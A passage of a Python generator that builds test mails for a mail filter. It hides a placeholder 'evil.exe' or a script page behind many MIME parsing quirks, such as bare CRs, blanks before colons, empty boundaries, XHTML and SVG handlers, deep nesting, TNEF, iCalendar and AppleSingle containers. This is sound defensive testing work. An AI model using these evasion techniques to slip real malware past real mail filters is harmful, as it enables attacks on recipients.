                            ("two-types-top-reversed", ['Content-Type: multipart/mixed; boundary="=_S"', "Content-Type: text/plain"]),
                            ("two-boundaries-top", ['Content-Type: multipart/mixed; boundary="=_F"',
                                                    'Content-Type: multipart/mixed; boundary="=_S"'])):
        c.add("repeated-field", variant, "name", " / ".join(fields), mail(part(fields, inner)))


# 6. Field names with blanks before the colon.
def blank_before_colon(c):
    exe = b64(EXE)
    for variant, name in (("space", "Content-Disposition :"), ("spaces", "Content-Disposition   :"),
                          ("tab", "Content-Disposition\t:"), ("tab-space", "Content-Disposition \t :"),
                          ("form-feed", "Content-Disposition\f:"), ("vertical-tab", "Content-Disposition\v:"),
                          ("nbsp", "Content-Disposition\xa0:"), ("lower-case", "content-disposition :")):
        c.add("blank-colon", "disposition-" + variant, "name", repr(name),
              mail(multipart("=_B", [TEXT, part(["Content-Type: application/octet-stream",
                                                 name + ' attachment; filename="evil.exe"',
                                                 "Content-Transfer-Encoding: base64"], exe)])))
    c.add("blank-colon", "type-name", "name", "Content-Type : with a name",
          mail(multipart("=_B", [TEXT, part(['Content-Type : application/octet-stream; name="evil.exe"',
                                             "Content-Transfer-Encoding: base64"], exe)])))
    c.add("blank-colon", "type-html", "script", "Content-Type : text/html",
          mail(multipart("=_B", [TEXT, part(["Content-Type : text/html"], PAGE + "\r\n")])))
    c.add("blank-colon", "encoding-base64", "script", "Content-Transfer-Encoding : base64",
          mail(multipart("=_B", [TEXT, part(["Content-Type: text/html", "Content-Transfer-Encoding : base64"],
                                            b64(PAGE))])))
    inner = b"--=_S\r\n" + TEXT + b"\r\n--=_S\r\n" + exe_part(named('filename="evil.exe"')) + b"\r\n--=_S--\r\n"
    c.add("blank-colon", "top-multipart", "name", "Content-Type : multipart/mixed at the top",
          mail(part(['Content-Type\t: multipart/mixed; boundary="=_S"'], inner)))
    c.add("blank-colon", "boundary-in-blank-field", "name", "the boundary in a Content-Type : field",
          mail(part(['Content-Type : multipart/mixed; boundary="=_S"'], inner)))
    c.add("blank-colon", "signed-inner", "name", "Content-Disposition : in a mail inside signed-data",
          with_attachment(part(['Content-Type: application/pkcs7-mime; smime-type=signed-data; name="smime.p7m"',
                                "Content-Transfer-Encoding: base64"],
                               b64(signed_data(mail(multipart("=_I", [TEXT, part(
                                   ["Content-Type: application/octet-stream",
                                    'Content-Disposition : attachment; filename="evil.exe"',
                                    "Content-Transfer-Encoding: base64"], b64(EXE))])))))), wrap=False)


# 7. Transfer encodings with comments, quotes, letter case and blanks.
def encodings(c):
    for variant, value in (("comment", "base64 (encoded)"), ("comment-first", "(encoded) base64"),
                           ("quoted", '"base64"'), ("upper", "BASE64"), ("mixed-case", "bAsE64"),
                           ("tab", "base64\t"), ("leading-blank", "  base64"), ("semicolon", "base64;"),
                           ("folded", "\r\n base64"), ("nested-comment", "(a (b) c) base64"),
                           ("parameter", "base64; x=y"), ("form-feed", "base64\f")):
        c.add("encoding", "base64-" + variant, "script", "Content-Transfer-Encoding: " + repr(value),
              html_mail(part(["Content-Type: text/html", "Content-Transfer-Encoding: " + value], b64(PAGE))),
              wrap=variant in ("comment", "quoted"))
    qp = PAGE.replace("<script>", "<scr=69pt>").replace("evil()", "=65vil()")
    for variant, value in (("comment", "quoted-printable (x)"), ("quoted", '"quoted-printable"'),
                           ("upper", "QUOTED-PRINTABLE")):
        c.add("encoding", "qp-" + variant, "script", "Content-Transfer-Encoding: " + repr(value),
              html_mail(part(["Content-Type: text/html", "Content-Transfer-Encoding: " + value], qp + "\r\n")),
              wrap=variant == "comment")
    c.add("encoding", "base64-comment-attached-mail", "name", "an attached mail in base64 (comment)",
          mail(multipart("=_B", [TEXT, part(["Content-Type: message/rfc822", "Content-Transfer-Encoding: base64 (x)"],
                                            b64(INNER_NAME))])), wrap=False)


# 8. Header lines ended by a bare CR.
def bare_cr(c):
    exe = b64(EXE)
    c.add("bare-cr", "part-disposition", "name", "a field behind a bare CR in a part's header",
          mail(multipart("=_B", [TEXT, b"Content-Type: application/octet-stream\rContent-Disposition: attachment; "
                                       b'filename="evil.exe"\r\nContent-Transfer-Encoding: base64\r\n\r\n' + exe])))
    c.add("bare-cr", "part-type-html", "script", "Content-Type: text/html behind a bare CR",
          mail(multipart("=_B", [TEXT, b"X-Note: a\rContent-Type: text/html\r\n\r\n" + b(PAGE) + CRLF])))
    c.add("bare-cr", "part-encoding", "script", "Content-Transfer-Encoding behind a bare CR",
          mail(multipart("=_B", [TEXT, b"Content-Type: text/html\rContent-Transfer-Encoding: base64\r\n\r\n" + b64(PAGE)])))
    inner = b"--=_S\r\n" + TEXT + b"\r\n--=_S\r\n" + exe_part(named('filename="evil.exe"')) + b"\r\n--=_S--\r\n"
    c.add("bare-cr", "top-type", "name", "the mail's Content-Type behind a bare CR",
          mail(b'X-Note: a\rContent-Type: multipart/mixed; boundary="=_S"\r\n\r\n' + inner))
    c.add("bare-cr", "all-cr", "name", "every header line ended by a bare CR",
          HEAD.replace(CRLF, b"\r") + b'Content-Type: multipart/mixed; boundary="=_S"\r\r' + inner.replace(CRLF, b"\r"))
    c.add("bare-cr", "folded-at-cr", "name", "a field folded with a bare CR",
          mail(multipart("=_B", [TEXT, b"Content-Type: application/octet-stream\r\nContent-Disposition: attachment;"
                                       b'\r filename="evil.exe"\r\nContent-Transfer-Encoding: base64\r\n\r\n' + exe])))
    c.add("bare-cr", "lf-in-cr-lf", "name", "a header line ended by LF alone in a CR LF mail",
          mail(multipart("=_B", [TEXT, b"Content-Type: application/octet-stream\nContent-Disposition: attachment; "
                                       b'filename="evil.exe"\r\nContent-Transfer-Encoding: base64\r\n\r\n' + exe])))
    c.add("bare-cr", "boundary-in-body", "name", "a boundary and a part behind bare CRs in a text line",
          mail(part(['Content-Type: multipart/mixed; boundary="=_B"'],
                    b"--=_B\r\nContent-Type: text/plain\r\n\r\nhi\r--=_B\rContent-Type: application/octet-stream"
                    b'\rContent-Disposition: attachment; filename="evil.exe"\rContent-Transfer-Encoding: base64\r\r' +
                    exe.replace(CRLF, b"\r") + b"\r\n--=_B--\r\n")))
    c.add("bare-cr", "cr-cr-lf-html", "script", "Python's header ends at CR CR LF, its body is HTML",
          mail(multipart("=_B", [TEXT, b"Content-Type: text/html\r\r\nContent-Transfer-Encoding: base64\r\n\r\n"
                                       + b(PAGE) + CRLF])))
    c.add("bare-cr", "all-cr-html", "script", "an HTML part whose line ends are bare CRs",
          mail(multipart("=_B", [TEXT, b"X-Note: a\rContent-Type: text/html\r\r" + b(PAGE) + b"\r"])))
    c.add("bare-cr", "cr-before-name-piece", "name", "a piece that is no field behind the fields",
          mail(multipart("=_B", [TEXT, b"Content-Type: application/octet-stream\rContent-Disposition: attachment; "
                                       b'filename="evil.exe"\rContent-Transfer-Encoding: base64\r\r' +
                                       exe.replace(CRLF, b"\r") + CRLF])))
    c.add("bare-cr", "cr-cr-lf", "name", "header lines ended by CR CR LF",
          mail(multipart("=_B", [TEXT, b"Content-Type: application/octet-stream\r\r\nContent-Disposition: attachment; "
                                       b'filename="evil.exe"\r\r\nContent-Transfer-Encoding: base64\r\n\r\n' + exe])))


# 9. Empty boundary.
def empty_boundary(c):
    for variant, value in (("quoted", 'boundary=""'), ("bare", "boundary="), ("extended", "boundary*=''"),
                           ("blank", 'boundary=" "')):
        body = b"--\r\n" + TEXT + b"\r\n--\r\n" + exe_part(named('filename="evil.exe"')) + b"\r\n----\r\n"
        c.add("empty-boundary", variant + "-name", "name", value,
              mail(part(["Content-Type: multipart/mixed; " + value], body)))
        body = b"--\r\n" + TEXT + b"\r\n--\r\n" + html_part(PAGE) + b"\r\n----\r\n"
        c.add("empty-boundary", variant + "-script", "script", value,
              mail(part(["Content-Type: multipart/mixed; " + value], body)), wrap=variant == "quoted")


# 10. XHTML.
def xhtml(c):
    doc = '<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><body><p>a</p>' + SCRIPT + "</body></html>"
    c.add("xhtml", "body", "script", "application/xhtml+xml text",
          html_mail(html_part(doc, ["Content-Type: application/xhtml+xml"])))
    c.add("xhtml", "attachment-named", "script", "a .xhtml attachment",
          with_attachment(html_part(doc, ["Content-Type: application/octet-stream",
                                          'Content-Disposition: attachment; filename="page.xhtml"'])))
    c.add("xhtml", "attachment-unnamed", "script", "an application/xhtml+xml attachment without a name",
          with_attachment(html_part(doc, ["Content-Type: application/xhtml+xml", "Content-Disposition: attachment"])),
          wrap=False)
    c.add("xhtml", "body-base64", "script", "application/xhtml+xml in base64",
          html_mail(html_part(doc, ["Content-Type: application/xhtml+xml; charset=utf-8"], "base64")), wrap=False)
    c.add("xhtml", "type-case-comment", "script", "the type in another letter case, with a comment",
          html_mail(html_part(doc, ["Content-Type: Application/XHTML+XML (page) ; charset=us-ascii"])))
    c.add("xhtml", "attachment-xht", "script", "a .xht attachment",
          with_attachment(html_part(doc, ["Content-Type: application/octet-stream",
                                          'Content-Disposition: attachment; filename="page.XHT"'])), wrap=False)
    c.add("xhtml", "whole-mail", "script", "a mail that is one XHTML part",
          mail(html_part(doc, ["Content-Type: application/xhtml+xml"])))
    c.add("xhtml", "onload", "script", "an XHTML text with an onload handler",
          html_mail(html_part(doc.replace("<body>", '<body onload="evil()">').replace(SCRIPT, ""),
                              ["Content-Type: application/xhtml+xml"])), wrap=False)
    c.add("xhtml", "prefixed-script", "script", "a script under a namespace prefix",
          html_mail(html_part('<h:html xmlns:h="http://www.w3.org/1999/xhtml"><h:body><h:script>evil()</h:script>'
                              '</h:body></h:html>', ["Content-Type: application/xhtml+xml"])), wrap=False)
    c.add("xhtml", "attachment-second-type", "script", "application/xhtml+xml in a second Content-Type field",
          with_attachment(html_part(doc, ["Content-Type: application/octet-stream", "Content-Type: application/xhtml+xml",
                                          "Content-Disposition: attachment"])))
    c.add("xhtml", "svg-second-type", "script", "image/svg+xml in a second Content-Type field",
          with_attachment(html_part('<svg xmlns="http://www.w3.org/2000/svg" onload="evil()"/>',
                                    ["Content-Type: application/octet-stream", "Content-Type: image/svg+xml",
                                     "Content-Disposition: attachment"])), wrap=False)
    c.add("xhtml", "default-namespace-other-root", "script", "the XHTML namespace declared on a root of another name",
          html_mail(html_part('<?xml version="1.0"?><doc xmlns="http://www.w3.org/1999/xhtml"><p>a</p>' + SCRIPT + "</doc>",
                              ["Content-Type: application/xhtml+xml"])))
    c.add("xhtml", "namespace-on-script", "script", "the XHTML namespace declared on the script only, under a foreign root",
          with_attachment(html_part('<?xml version="1.0"?><x:doc xmlns:x="urn:x"><x:p>a</x:p>'
                                    '<script xmlns="http://www.w3.org/1999/xhtml">evil()</script></x:doc>',
                                    ['Content-Type: application/xhtml+xml; name="page.xhtml"'])), wrap=False)
    c.add("xhtml", "prefixed-onload", "script", "a prefixed body with an onload handler",
          html_mail(html_part('<h:html xmlns:h="http://www.w3.org/1999/xhtml"><h:body onload="evil()"><h:p>a</h:p>'
                              '</h:body></h:html>', ["Content-Type: application/xhtml+xml"])), wrap=False)
    c.add("xhtml", "entity-script", "script", "a script spelt by an entity of the internal subset",
          html_mail(html_part('<?xml version="1.0"?><!DOCTYPE html [<!ENTITY s "&#60;script&#62;evil()&#60;/script&#62;">]>'
                              '<html xmlns="http://www.w3.org/1999/xhtml"><body><p>a</p>&s;</body></html>',
                              ["Content-Type: application/xhtml+xml"])), wrap=False)
    c.add("xhtml", "svg-prefixed-script", "script", "an SVG attachment whose script is under a prefix",
          with_attachment(html_part('<s:svg xmlns:s="http://www.w3.org/2000/svg"><s:script>evil()</s:script></s:svg>',
                                    ["Content-Type: image/svg+xml", "Content-Disposition: attachment"])), wrap=False)
    c.add("xhtml", "cdata-script", "script", "a script whose text is a CDATA section, named .xht.",
          with_attachment(html_part(doc.replace(SCRIPT, "<script><![CDATA[evil()]]></script>"),
                                    ["Content-Type: application/octet-stream",
                                     'Content-Disposition: attachment; filename="page.xht."'])), wrap=False)
    # Elements whose attributes run script, under a prefix: a refresh, a frame's document, an SVG animation.
    x = 'xmlns:h="http://www.w3.org/1999/xhtml"'
    page64 = base64.b64encode(SCRIPT.encode()).decode()
    for variant, type_, text in [
            ("prefixed-meta-refresh", "application/xhtml+xml",
             '<h:html %s><h:head><h:meta http-equiv="refresh" content="0;url=javascript:evil()"/></h:head><h:body/>'
             '</h:html>' % x),
            ("prefixed-iframe-data", "application/xhtml+xml",
             '<h:html %s><h:body><h:iframe src="data:text/html;base64,%s"/></h:body></h:html>' % (x, page64)),
            ("svg-prefixed-set-href", "image/svg+xml",
             '<s:svg xmlns:s="http://www.w3.org/2000/svg"><s:a><s:set attributeName="href" to="javascript:evil()"/>'
             '<s:text y="20">a</s:text></s:a></s:svg>')]:
        c.add("xhtml", variant, "script", text, with_attachment(html_part(text, ["Content-Type: " + type_,
                                                                                "Content-Disposition: attachment"])),
              wrap=False)
    c.add("xhtml", "utf-16", "script", "an XHTML attachment in UTF-16",
          with_attachment(html_part(doc.replace('"1.0"?', '"1.0" encoding="UTF-16"?').encode("utf-16"),
                                    ['Content-Type: application/xhtml+xml; name="page.xhtml"'], "base64")), wrap=False)


# 11. Past the nesting limit, and very many parts.
def nesting(depth, leaf):
    body = leaf
    for level in range(depth, 0, -1):
        bnd = "=_L%d" % level
        body = part(['Content-Type: multipart/mixed; boundary="%s"' % bnd],
                    b"--" + b(bnd) + CRLF + body + CRLF + b"--" + b(bnd) + b"--" + CRLF)
    return mail(body)


def limits(c):
    leaf = exe_part(named('filename="evil.exe"'))
    for depth in (99, 100, 101, 102, 150, 1000, 3000):
        c.add("limits", "depth-%d" % depth, "name", "evil.exe %d multipart levels down" % depth,
              nesting(depth, leaf), wrap=depth in (101, 150))
    html = html_part(PAGE)
    c.add("limits", "depth-101-script", "script", "a script 101 levels down", nesting(101, html), wrap=False)
    inner = INNER_NAME
    for depth in (11, 12, 30):
        m = inner
        for _ in range(depth):
            m = attached(m)
        c.add("limits", "attached-%d" % depth, "name", "evil.exe in a mail attached %d times over" % depth, m,
              wrap=False)
    # Depth made of attached mails inside multiparts: at, and one past, the nested-check limit.
    for depth in (10, 11):
        m = INNER_NAME
        for level in range(depth):
            m = mail(multipart("=_X%d" % level, [TEXT, part(["Content-Type: message/rfc822"], m)]))
        c.add("limits", "attached-in-multipart-%d" % depth, "name",
              "evil.exe in a mail attached %d times over, each inside a multipart" % depth, m, wrap=False)
    empty = b"--=_B\r\n\r\nx\r\n"
    many = b"--=_B\r\n" + TEXT + CRLF + empty * 100050 + b"--=_B\r\n" + exe_part(named('filename="evil.exe"')) \
        + b"\r\n--=_B--\r\n"
    c.add("limits", "parts-100050", "name", "evil.exe behind 100,050 tiny parts",
          mail(part(['Content-Type: multipart/mixed; boundary="=_B"'], many)), wrap=False)
    blocks = uuencode("f.txt", b"x") * 1500 + uuencode("evil.exe", EXE)
    c.add("limits", "inline-files-1500", "name", "evil.exe behind 1,500 uuencoded files in one text",
          mail(multipart("=_B", [part(["Content-Type: text/plain"], blocks)])))


# 12 and 15. TNEF, by name, by type and by content.
def tnef_attr(level, ident, type_, data):
    return bytes([level]) + ident.to_bytes(2, "little") + type_.to_bytes(2, "little") + \
        len(data).to_bytes(4, "little") + data + (sum(data) & 0xFFFF).to_bytes(2, "little")


def mapi_string(prop_id, text, unicode=False):
    data = text.encode("utf-16-le") + b"\0\0" if unicode else text.encode("latin-1") + b"\0"
    type_ = 0x001F if unicode else 0x001E
    return type_.to_bytes(2, "little") + prop_id.to_bytes(2, "little") + (1).to_bytes(4, "little") + \
        len(data).to_bytes(4, "little") + data + b"\0" * ((4 - len(data) % 4) % 4)


def tnef(files):
    """A TNEF stream with the given files: (title, bytes, long file name or None)."""
    out = (0x223E9F78).to_bytes(4, "little") + (1).to_bytes(2, "little")
    out += tnef_attr(1, 0x9006, 0x0008, (0x00010000).to_bytes(4, "little"))
    out += tnef_attr(1, 0x9007, 0x0006, (1252).to_bytes(4, "little") + b"\0\0\0\0")
    out += tnef_attr(1, 0x8008, 0x0007, b"IPM.Microsoft Mail.Note\0")
    for title, data, long_name in files:
        rend = (1).to_bytes(2, "little") + b"\xff\xff\xff\xff" + b"\0\0\0\0" + (1).to_bytes(4, "little")
        out += tnef_attr(2, 0x9002, 0x0006, rend)
        out += tnef_attr(2, 0x8010, 0x0001, title.encode("latin-1") + b"\0")
        out += tnef_attr(2, 0x800F, 0x0006, data)
        if long_name:
            props = (1).to_bytes(4, "little") + mapi_string(0x3707, long_name, unicode=True)
            out += tnef_attr(2, 0x9005, 0x0006, props)
    return out


TNEF_REND = tnef_attr(2, 0x9002, 0x0006, (1).to_bytes(2, "little") + b"\xff\xff\xff\xff" + b"\0\0\0\0" +
                      (1).to_bytes(4, "little"))


def tnef_item(title, data, *properties):
    """One attachment of a TNEF stream: its title, data and MAPI properties (mapi_string values)."""
    out = TNEF_REND + tnef_attr(2, 0x8010, 0x0001, b(title) + b"\0") + tnef_attr(2, 0x800F, 0x0006, data)
    if properties:
        out += tnef_attr(2, 0x9005, 0x0006, len(properties).to_bytes(4, "little") + b"".join(properties))
    return out


def tnef_stream(*items):
    return (0x223E9F78).to_bytes(4, "little") + (1).to_bytes(2, "little") + \
        tnef_attr(1, 0x9006, 0x0008, (0x00010000).to_bytes(4, "little")) + b"".join(items)


def tnef_mail(stream, encoding="base64"):
    body = b64(stream) if encoding == "base64" else stream
    return with_attachment(part(["Content-Type: application/ms-tnef", "Content-Transfer-Encoding: " + encoding], body))


def containers(c):
    evil = tnef([("evil.exe", EXE, None)])
    for variant, headers in (("ms-tnef", ["Content-Type: application/ms-tnef"]),
                             ("vnd-ms-tnef", ['Content-Type: application/vnd.ms-tnef; name="winmail.dat"']),
                             ("winmail-by-name", ['Content-Type: application/octet-stream; name="winmail.dat"']),
                             ("winmail-upper", ["Content-Type: application/octet-stream",
                                                'Content-Disposition: attachment; filename="WINMAIL.DAT"']),
                             ("by-content-gif", ['Content-Type: image/gif; name="logo.gif"']),
                             ("by-content-bin", ['Content-Type: application/octet-stream; name="data.bin"'])):
        family = "tnef-content" if variant.startswith("by-content") else "tnef-name"
        c.add(family, variant, "name", "evil.exe inside TNEF (%s)" % headers[-1],
              with_attachment(part(headers + ["Content-Transfer-Encoding: base64"], b64(evil))),
              wrap=variant in ("ms-tnef", "by-content-bin"))
    long_named = tnef([("EVIL~1.TXT", EXE, "evil.exe")])
    c.add("tnef-name", "long-file-name", "name", "a long file name evil.exe behind the title EVIL~1.TXT",
          with_attachment(part(["Content-Type: application/ms-tnef", "Content-Transfer-Encoding: base64"],
                               b64(long_named))))
    chained = tnef([("fwd.eml", INNER_NAME, None)])
    c.add("tnef-name", "mail-inside", "name", "an attached mail inside TNEF that carries evil.exe",
          with_attachment(part(["Content-Type: application/ms-tnef", "Content-Transfer-Encoding: base64"],
                               b64(chained))))
    page = tnef([("page.html", b(PAGE), None)])
    c.add("tnef-name", "html-inside", "script", "an HTML page inside TNEF",
          with_attachment(part(["Content-Type: application/ms-tnef", "Content-Transfer-Encoding: base64"],
                               b64(page))), wrap=False)
    page = tnef([("a.txt", b"fine", None), ("C:\\docs\\PAGE.HTM", b(PAGE), None)])
    c.add("tnef-name", "html-inside-path-upper", "script", "an HTML page PAGE.HTM behind a folder inside TNEF",
          with_attachment(part(["Content-Type: application/ms-tnef", "Content-Transfer-Encoding: base64"],
                               b64(page))))
    for variant, title in (("saved-trailing-dot", "evil.exe."), ("saved-nul-cut", "evil.exe\0.txt"),
                           ("path", "C:\\temp\\evil.exe")):
        c.add("tnef-name", variant, "name", "a file %r inside TNEF" % title,
              with_attachment(part(["Content-Type: application/ms-tnef", "Content-Transfer-Encoding: base64"],
                                   b64(tnef([("note.txt", b"fine", None), (title, EXE, None)])))), wrap=False)
    forwarded = tnef([("fwd.txt", INNER_NAME.split(b"MIME-Version: 1.0\r\n", 1)[-1].replace(
        b"Content-Type", b"From: a@x.test\r\nContent-Type", 1), None)])
    c.add("tnef-name", "mail-inside-by-content", "name", "a mail named fwd.txt inside TNEF that carries evil.exe",
          with_attachment(part(["Content-Type: application/ms-tnef", "Content-Transfer-Encoding: base64"],
                               b64(forwarded))), wrap=False)
    # Each name a TNEF file carries, whichever a program shows: the long and short file names and the display
    # name behind a harmless title, Unicode ones as saved; and the files behind a wrong checksum.
    for variant, prop in (("display-name", mapi_string(0x3001, "evil.exe")),
                          ("short-file-name", mapi_string(0x3704, "EVIL.EXE")),
                          ("unicode-rtl-override-last", mapi_string(0x3707, "evil.exe\u202e", unicode=True)),
                          ("unicode-fullwidth-stop", mapi_string(0x3707, "evil\uff0eexe", unicode=True))):
        c.add("tnef-name", variant, "name", "a TNEF file note.txt with a further name",
              tnef_mail(tnef_stream(tnef_item("note.txt", EXE, prop))), wrap=variant == "unicode-rtl-override-last")
    stream = tnef_stream(tnef_item("a.txt", b"fine"), tnef_item("evil.exe", EXE))
    at = stream.index(b"fine")
    c.add("tnef-name", "behind-wrong-checksum", "name", "evil.exe behind a file whose checksum is wrong",
          tnef_mail(stream[:at] + b"F" + stream[at + 1:]), wrap=False)
    c.add("tnef-name", "binary-encoding", "name", "a TNEF stream in binary, its bare CR and LF bytes as they stand",
          tnef_mail(tnef_stream(tnef_item("evil.exe", EXE + b"\r\x00\n\x00")), "binary"), wrap=False)
    c.add("smime", "inside-tnef", "name", "a signed mail smime.p7m inside TNEF",
          tnef_mail(tnef([("smime.p7m", signed_data(INNER_NAME), None)])), wrap=False)
    for variant, headers in (("by-content-text", ["Content-Type: text/plain"]),
                             ("by-content-no-type", []),
                             ("by-content-path-name", ['Content-Type: application/octet-stream; '
                                                       'name="C:\\Temp\\mail.dat"'])):
        c.add("tnef-content", variant, "name", "evil.exe inside TNEF (%s)" % (headers or ["no type"])[-1],
              with_attachment(part(headers + ["Content-Transfer-Encoding: base64"], b64(evil))),
              wrap=variant == "by-content-text")



# 12b. Containers recipients' programs open beyond MIME: calendar invitations, Macintosh files, web archives,
# XML pages.
def ical(attach, component="VEVENT", eol="\r\n"):
    """A calendar whose one component carries the ATTACH line given (already folded as wanted)."""
    lines = ["BEGIN:VCALENDAR", "VERSION:2.0", "PRODID:-//x//y//EN", "METHOD:REQUEST", "BEGIN:" + component,
             "UID:1@x.test", "DTSTAMP:20240101T000000Z", "SUMMARY:Meeting", attach, "END:" + component,
             "END:VCALENDAR"]
    return b(eol.join(lines) + eol)


def ical_attach(params, data):
    return "ATTACH;" + params + ":" + base64.b64encode(b(data)).decode()


def folded(line, width=75):
    """The line folded as RFC 5545 has it: CR LF and one blank before each further piece."""
    return "\r\n ".join(line[i:i + width] for i in range(0, len(line), width))


def apple_file(entries, double=False):
    """An AppleSingle (or AppleDouble header) of the (entry id, bytes) given."""
    head = (b"\x00\x05\x16\x07" if double else b"\x00\x05\x16\x00") + b"\x00\x02\x00\x00" + b"\0" * 16
    offset = 26 + 12 * len(entries)
    table, data = b"", b""
    for ident, content in entries:
        table += ident.to_bytes(4, "big") + (offset + len(data)).to_bytes(4, "big") + len(content).to_bytes(4, "big")
        data += content
    return head + len(entries).to_bytes(2, "big") + table + data


def web_archive(html):
    return HEAD + multipart("=_R", [html_part(html, ["Content-Type: text/html; charset=us-ascii",
                                                      "Content-Location: file:///page.htm"])], "related")


def program_containers(c):
    exe = "FMTTYPE=application/octet-stream;ENCODING=BASE64;VALUE=BINARY;"
    calendar = ["Content-Type: text/calendar; method=REQUEST; charset=utf-8", "Content-Transfer-Encoding: base64"]
    attachment = ['Content-Type: application/ics; name="invite.ics"', 'Content-Disposition: attachment',
                  "Content-Transfer-Encoding: base64"]
    for variant, headers, text, what in [
            ("inline-filename", calendar, ical(ical_attach(exe + "FILENAME=evil.exe", EXE)),
             "evil.exe attached inline to an invitation (FILENAME)"),
            ("ics-x-filename-quoted-lower", attachment,
             ical(ical_attach("value=binary;encoding=base64;x-filename=\"evil.exe\"", EXE), "VTODO"),
             "evil.exe in a task of invite.ics (x-filename, quoted, lower case)"),
            ("x-apple-filename-folded", calendar,
             ical(folded(ical_attach("X-APPLE-FILENAME=evil.exe;ENCODING=BASE64;VALUE=BINARY", EXE), 30)),
             "evil.exe by X-APPLE-FILENAME, the line folded inside the name and the data"),
            ("quoted-separators", calendar,
             ical(ical_attach('FMTTYPE="text/plain";X-LABEL="a:b;c";FILENAME=evil.exe;ENCODING=BASE64', EXE)),
             "evil.exe named behind a quoted value holding ':' and ';'"),
            ("bare-cr-lines", calendar, ical(ical_attach(exe + "FILENAME=evil.exe", EXE), eol="\r"),
             "evil.exe in a calendar whose lines end in bare CRs"),
            ("octet-stream-by-content", ['Content-Type: application/octet-stream; name="meeting.dat"',
                                         "Content-Transfer-Encoding: base64"],
             ical(ical_attach(exe + "FILENAME=evil.exe", EXE)), "evil.exe in a calendar told by its content only")]:
        c.add("ical", variant, "name", what, with_attachment(part(headers, b64(text))),
              wrap=variant in ("inline-filename", "ics-x-filename-quoted-lower"))
    c.add("ical", "page-inline", "script", "an HTML page attached inline to an invitation",
          with_attachment(part(calendar, b64(ical(ical_attach("FMTTYPE=text/html;ENCODING=BASE64;VALUE=BINARY;"
                                                             "FILENAME=agenda.html", PAGE))))))
    c.add("ical", "inside-tnef", "name", "an invite.ics inside TNEF whose invitation carries evil.exe",
          tnef_mail(tnef([("invite.ics", ical(ical_attach(exe + "FILENAME=evil.exe", EXE)), None)])), wrap=False)

    single = ['Content-Type: application/applefile; name="notes.txt"', "Content-Transfer-Encoding: base64"]
    c.add("applefile", "single-real-name", "name", "an AppleSingle notes.txt whose real name is evil.exe",
          with_attachment(part(single, b64(apple_file([(3, b"evil.exe"), (1, EXE)])))))
    c.add("applefile", "single-by-magic", "name", "an AppleSingle in application/octet-stream, told by its magic",
          with_attachment(part(['Content-Type: application/octet-stream; name="data.bin"',
                                "Content-Transfer-Encoding: base64"], b64(apple_file([(3, b"evil.exe"), (1, EXE)])))),
          wrap=False)
    c.add("applefile", "single-mac-roman-dot", "name", "a real name evil\\xe1exe, a middle dot in Mac OS Roman",
          with_attachment(part(single, b64(apple_file([(1, EXE), (3, b"evil\xe1exe")])))), wrap=False)
    c.add("applefile", "single-page", "script", "an AppleSingle whose data fork is page.html",
          with_attachment(part(single, b64(apple_file([(3, b"page.html"), (1, b(PAGE))])))), wrap=False)
    header = part(['Content-Type: application/applefile; name="notes.txt"', "Content-Transfer-Encoding: base64"],
                  b64(apple_file([(3, b"evil.exe"), (9, b"\0" * 32)], double=True)))
    fork = part(['Content-Type: application/octet-stream; name="notes.txt"', "Content-Transfer-Encoding: base64"],
                b64(EXE))
    c.add("applefile", "double-header-name", "name", "an AppleDouble whose header names its data fork evil.exe",
          with_attachment(multipart("=_D", [header, fork], "appledouble")))

    archive = web_archive(PAGE)
    for variant, headers, wrap in [
            ("named-mht", ['Content-Type: application/octet-stream; name="page.mht"'], True),
            ("mimearchive", ["Content-Type: application/x-mimearchive", "Content-Disposition: attachment"], False),
            ("named-mhtml-upper", ["Content-Type: application/octet-stream",
                                   'Content-Disposition: attachment; filename="SAVED.MHTML"'], False)]:
        c.add("mhtml", variant, "script", "a web archive (%s) whose page holds a script" % headers[-1],
              with_attachment(part(headers + ["Content-Transfer-Encoding: base64"], b64(archive))), wrap=wrap)
    c.add("mhtml", "name-inside", "name", "a web archive page.mht that carries evil.exe",
          with_attachment(part(['Content-Type: application/octet-stream; name="page.mht"',
                                "Content-Transfer-Encoding: base64"], b64(INNER_NAME))), wrap=False)

    doc = '<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><body><p>a</p>' + SCRIPT + "</body></html>"
    for variant, headers, text, wrap in [
            ("xhtml-named-xml", ['Content-Type: application/xml; name="report.xml"'], doc, True),
            ("xhtml-prefixed", ["Content-Type: text/xml", 'Content-Disposition: attachment; filename="data.xml"'],
             '<?xml version="1.0"?><h:html xmlns:h="http://www.w3.org/1999/xhtml"><h:body><h:script>evil()'
             '</h:script></h:body></h:html>', False),
            ("svg-named-xsl", ['Content-Type: application/octet-stream; name="style.xsl"'],
             '<svg xmlns="http://www.w3.org/2000/svg" onload="evil()"/>', False),
            ("xhtml-text-xml-inline", ["Content-Type: text/xml; charset=us-ascii"], doc, False)]:
        c.add("xml-page", variant, "script", "an XML file whose content is XHTML or SVG (%s)" % headers[-1],
              with_attachment(html_part(text, headers, "base64")), wrap=wrap)


# 13. Files encoded inside text bodies.
def uuencode(name, data, mode="644"):
    lines = [b"begin %s %s" % (b(mode), b(name))]
    for i in range(0, len(data), 45):
        lines.append(binascii.b2a_uu(data[i:i + 45]).rstrip(b"\n"))
    return CRLF.join(lines + [b"`", b"end"]) + CRLF


def yenc(name, data, part_number=None):
    encoded = bytearray()
    for byte in data:
        v = (byte + 42) % 256
        if v in (0, 10, 13, 61):
            encoded += bytes([61, (v + 64) % 256])
        else:
            encoded.append(v)
    lines = [bytes(encoded[i:i + 128]) for i in range(0, len(encoded), 128)]
    crc = "%08x" % (zlib.crc32(data) & 0xFFFFFFFF)
    if part_number:
        head = [b"=ybegin part=1 total=1 line=128 size=%d name=%s" % (len(data), b(name)),
                b"=ypart begin=1 end=%d" % len(data)]
        tail = b"=yend size=%d part=1 pcrc32=%s crc32=%s" % (len(data), b(crc), b(crc))
    else:
        head = [b"=ybegin line=128 size=%d name=%s" % (len(data), b(name))]
        tail = b"=yend size=%d crc32=%s" % (len(data), b(crc))
    return CRLF.join(head + lines + [tail]) + CRLF


BINHEX = b"!\"#$%&'()*+,-012345689@ABCDEFGHIJKLMNPQRSTUVXYZ[`abcdefhijklmpqr"


def binhex(name, data):
    def crc(chunk):
        return binascii.crc_hqx(chunk + b"\0\0", 0).to_bytes(2, "big")

    header = bytes([len(name)]) + b(name) + b"\0" + b"APPL" + b"????" + b"\0\0" + \
        len(data).to_bytes(4, "big") + (0).to_bytes(4, "big")
